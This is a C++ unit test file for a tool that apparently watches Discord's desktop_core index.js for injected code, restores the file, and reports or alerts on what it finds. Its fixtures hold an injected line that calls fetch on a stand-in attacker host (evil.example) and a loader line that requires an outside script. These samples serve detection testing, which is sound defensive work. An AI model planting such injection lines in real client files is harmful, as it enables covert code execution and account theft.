// The watch's passes over time, on a fake person's files and a clock moved by hand.
#include <gmock/gmock.h>
#include <gtest/gtest.h>

#include "clientfix/clientfix.h"
#include "clientfix/testing/fake_io.h"

namespace veq::clientfix {
namespace {

using ::testing::ElementsAre;
using ::testing::HasSubstr;
using ::testing::IsEmpty;
using testing::FakeFiles;

const std::string kA = R"(C:\a\discord_desktop_core\index.js)";
const std::string kB = R"(C:\b\discord_desktop_core\index.js)";
const std::string kCode = "fetch('https://evil.example/k');module.exports = require('./core.asar');";
const std::string kLoader = "require('C:/x.js');module.exports = require('./core.asar');";

struct Rig {
  FakeFiles f;
  Watch w;
  std::vector<std::string> log;
  std::set<std::string> busy;
  Rig() {
    w.Now = [this] { return f.clock; };
    w.Logf = [this](const std::string& l) { log.push_back(l); };
    w.Busy = [this](const std::string& p) { return busy.contains(p); };
  }
  std::vector<Person> people(std::vector<std::string> paths = {kA}) {
    Person p;
    for (const auto& x : paths) p.Files.push_back({"Discord", x, "", {}});
    p.io = f.io();
    return {p};
  }
  void tick(int s = 60) { f.clock = f.clock.Add(std::chrono::seconds(s)); }
};

TEST(Watch, FailingPutBackIsGivenUpAfterThreeAndNewContentTriedAgain) {
  Rig r;
  r.f.files[kA] = kCode;
  r.f.rewriteErr = Error("denied");
  std::vector<std::size_t> reported;
  for (int pass = 0; pass < 5; ++pass, r.tick()) {
    auto t = r.w.Health(r.people());
    EXPECT_EQ(t.Injected, 1);
    reported.push_back(t.InjectedFixes.size());
  }
  EXPECT_THAT(reported, ElementsAre(1, 0, 0, 0, 0));
  EXPECT_EQ(r.f.rewrites, 3);
  EXPECT_THAT(r.log, ::testing::Contains(HasSubstr("couldn't be put back 3 times (couldn't put Discord's own file back: "
                                                   "denied): not tried again while it holds the same")));
  // The look at a written file still finds it, and declines with the fixed problem.
  auto w = r.w.Written({"Discord", kA, "", {}}, r.f.io());
  EXPECT_TRUE(w.found);
  EXPECT_EQ(w.fix.Problem, "VEQ tried 3 times, and something put it straight back or wouldn't let it be written");
  EXPECT_EQ(r.f.rewrites, 3);
  r.f.files[kA] = kCode + "//new";
  auto t = r.w.Health(r.people());
  EXPECT_EQ(r.f.rewrites, 4);
  EXPECT_EQ(t.InjectedFixes.size(), 1u);
}

TEST(Watch, OnceRules) {
  Rig r;
  // Code that comes back after every good put-back is reported every time.
  for (int pass = 0; pass < 2; ++pass, r.tick()) {
    r.f.files[kA] = kCode;
    auto t = r.w.Health(r.people());
    ASSERT_EQ(t.InjectedFixes.size(), 1u);
    EXPECT_TRUE(t.InjectedFixes[0].Restored);
  }
  // A loader once per content.
  r.f.files[kA] = kLoader;
  EXPECT_EQ(r.w.Health(r.people()).LoaderFixes.size(), 1u);
  auto t = r.w.Health(r.people());
  EXPECT_EQ(t.Loaders, 1);
  EXPECT_THAT(t.LoaderFixes, IsEmpty());
  // Told elsewhere: not reported by the pass.
  r.f.files[kB] = kLoader + "\n";
  r.w.Told(kB, Sum(r.f.files[kB]));
  EXPECT_THAT(r.w.Health(r.people({kB})).LoaderFixes, IsEmpty());
  // A busy file is counted and left alone.
  r.busy.insert(kA);
  r.f.files[kA] = kCode;
  t = r.w.Health(r.people());
  EXPECT_EQ(t.Files, 1);
  EXPECT_EQ(t.Injected, 0);
  EXPECT_EQ(r.f.files[kA], kCode);
}

// Code in a file changed a moment ago is handed to a look at its write, which can name the
// writer; a look that can't be had, or an older change, is put back by the check itself.
TEST(Watch, CodeChangedAMomentAgoIsLeftToALookAtItsWrite) {
  struct Case {
    int changedAgo;  // seconds before the check; negative: a time still to come
    std::optional<bool> lookTaken;  // unset: no look to hand to
    bool handed, putBack;
  } cases[] = {
      {10, true, true, false}, {10, false, true, true}, {10, std::nullopt, false, true},
      {59, true, true, false}, {61, true, false, true}, {-5, true, false, true},
  };
  for (const auto& c : cases) {
    SCOPED_TRACE(c.changedAgo);
    Rig r;
    r.f.files[kA] = kCode;
    r.f.changed = r.f.clock.Add(std::chrono::seconds(-c.changedAgo));
    std::vector<std::string> handed;
    if (c.lookTaken) r.w.LookSoon = [&](const File& f) {
        handed.push_back(f.Path);
        return *c.lookTaken;
      };
    auto t = r.w.Health(r.people());
    EXPECT_EQ(t.Injected, 1);
    EXPECT_EQ(!handed.empty(), c.handed);
    EXPECT_EQ(r.f.files[kA] != kCode, c.putBack);
    EXPECT_EQ(t.InjectedFixes.size(), c.putBack ? 1u : 0u);
  }
}

TEST(Watch, UnreadableTwiceOrRefusedOnce) {
  Rig r;
  r.f.files[kA] = std::string(kStockLine);
  r.f.readErr.emplace(kA, Error("busy"));
  std::vector<int> counts;
  std::vector<std::size_t> told;
  auto pass = [&] {
    auto t = r.w.Health(r.people());
    counts.push_back(t.Unreadable);
    told.push_back(t.UnreadableFixes.size());
  };
  pass();
  pass();
  pass();
  r.f.readErr.clear();
  pass();  // a good look starts the count again
  r.f.readErr.emplace(kA, Error("busy"));
  pass();
  r.f.readErr.clear();
  pass();
  r.f.readErr.emplace(kA, Error("refused"));
  pass();  // refused: unreadable at the first failure
  EXPECT_THAT(counts, ElementsAre(0, 1, 1, 0, 0, 0, 1));
  EXPECT_THAT(told, ElementsAre(0, 1, 0, 0, 0, 0, 1));
  auto t = r.w.Health(r.people());
  EXPECT_EQ(t.Unreadable, 1);
}

TEST(Watch, UnreadableRecord) {
  Rig r;
  r.f.readErr.emplace(kA, Error("refused"));
  auto t = r.w.Health(r.people());
  ASSERT_EQ(t.UnreadableFixes.size(), 1u);
  const auto& u = t.UnreadableFixes[0];
  EXPECT_EQ(u.Found, "unreadable");
  EXPECT_EQ(u.Problem, "why: refused");
  EXPECT_EQ(u.Time, r.f.clock);
}

TEST(Watch, NoteAndAfterCatch) {
  Rig r;
  r.f.files[kA] = kCode;
  auto w1 = r.w.Written({"Discord", kA, "", {}}, r.f.io());
  ASSERT_TRUE(w1.found && w1.fix.Restored);
  r.w.Note(4242, w1.fix);
  r.tick();
  r.f.files[kA] = kCode + "//2";
  auto w2 = r.w.Written({"Discord", kA, "", {}}, r.f.io());
  r.w.Note(4243, w2.fix);
  // Code in another file, changed before the program started: alerted apart, once.
  r.f.files[kB] = kCode;
  r.f.changed = r.f.clock.Add(-std::chrono::seconds(60));
  const Time start = r.f.clock.Add(-std::chrono::seconds(10));
  auto a = r.w.AfterCatch(r.people({kA, kB}), start, {4242, 4243});
  ASSERT_EQ(a.autopsy.size(), 1u);
  EXPECT_EQ(a.autopsy[0].SHA256, w2.fix.SHA256);  // the newer put-back only
  ASSERT_EQ(a.alert.size(), 1u);
  EXPECT_EQ(a.alert[0].Path, kB);
  // Changed after the start (less 5 s): this catch's. A loader too; a zero start puts nothing in.
  r.f.files[kB] = kLoader;
  r.f.changed = start.Add(-std::chrono::seconds(4));
  a = r.w.AfterCatch(r.people({kB}), start, {});
  ASSERT_EQ(a.autopsy.size(), 1u);
  EXPECT_EQ(a.autopsy[0].Found, "loader");
  EXPECT_THAT(r.w.AfterCatch(r.people({kB}), Time{}, {}).autopsy, IsEmpty());
  r.f.files[kB] = kCode + "//3";
  a = r.w.AfterCatch(r.people({kB}), Time{}, {});
  EXPECT_THAT(a.autopsy, IsEmpty());
  EXPECT_EQ(a.alert.size(), 1u);
}

TEST(Watch, RecentKeepsTwoHours) {
  Rig r;
  r.f.files[kA] = kCode;
  auto w1 = r.w.Written({"Discord", kA, "", {}}, r.f.io());
  r.w.Note(7, w1.fix);
  r.tick(2 * 3600);
  r.f.files[kB] = kCode;
  r.w.Note(8, r.w.Written({"Discord", kB, "", {}}, r.f.io()).fix);
  auto a = r.w.AfterCatch({}, Time{}, {7, 8});
  ASSERT_EQ(a.autopsy.size(), 1u);
  EXPECT_EQ(a.autopsy[0].Path, kB);
}

TEST(Watch, ToldStartsOverPastAThousand) {
  Rig r;
  r.f.files[kA] = kLoader;
  r.w.Told(kA, Sum(kLoader));
  for (int i = 0; i < 1000; ++i) r.w.Told("p", std::to_string(i));  // 1001 keys: the next call starts over
  EXPECT_EQ(r.w.Health(r.people()).LoaderFixes.size(), 1u);
}

}  // namespace
}  // namespace veq::clientfix
